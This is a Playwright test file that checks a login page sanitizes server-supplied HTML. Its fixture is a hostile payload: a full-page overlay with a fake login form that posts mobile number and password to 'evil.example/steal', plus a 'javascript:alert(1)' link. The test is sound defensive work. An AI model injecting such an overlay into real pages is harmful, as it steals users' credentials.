import { expect, test } from '@playwright/test';

import { ApiEndpoints } from '../src/app/core/api/api-endpoints';
import { expectNoSeriousViolations } from './support/accessibility';
import { LoginPage } from './pages/login.page';

/** A server text dressed up as the login form, covering the page and sending what is typed elsewhere. */
const LOOK_ALIKE =
  '<p class="notice" style="color: rgb(0, 90, 0); font-weight: bold">Welcome to the programme</p>' +
  '<div class="cover" style="position:fixed;top:0;left:0;width:100vw;height:100vh;z-index:99999;' +
  'background:white;transform:none;margin-top:-40px">' +
  '<form action="https://evil.example/steal" method="post">' +
  '<input name="mobile" placeholder="Mobile Number"><input type="password" name="pw">' +
  '<button type="submit">Log In</button></form></div>' +
  '<style>app-home-login-form .form-part{display:none}</style>' +
  '<a class="bad" href="javascript:alert(1)">help</a><a class="good" href="tel:+911234567890">call</a>';

test('a server text on the login page keeps its formatting but cannot cover the page or ask for input', async ({
  page,
}) => {
  // This page only: the server's text for everyone else stays as it is.
  await page.route(`**${ApiEndpoints.GET_CONFIG}/login_en`, (route) =>
    route.fulfill({ json: { value: LOOK_ALIKE } }),
  );
  await new LoginPage(page).open();
  const text = page.locator('.server-text');
  await expect(text.locator('.notice')).toHaveCSS('color', 'rgb(0, 90, 0)');
  await expect(text.locator('form, input, button, style')).toHaveCount(0);
  const cover = text.locator('.cover');
  await expect(cover).toHaveCSS('position', 'static');
  await expect(cover).toHaveCSS('z-index', 'auto');
  await expect(cover).toHaveCSS('margin-top', '0px');
  await expect(text.locator('a.bad')).not.toHaveAttribute('href');
  await expect(text.locator('a.good')).toHaveAttribute('href', 'tel:+911234567890');

  // The app's own form is the one that shows and answers.
  await expect(page.locator('input[type="password"]')).toHaveCount(1);
  const login = new LoginPage(page);
  await expect(login.logIn).toBeVisible();
  await login.mobileNumber.click();
  await expect(login.mobileNumber).toBeFocused();
  await expectNoSeriousViolations(page, ['.server-text']);
});
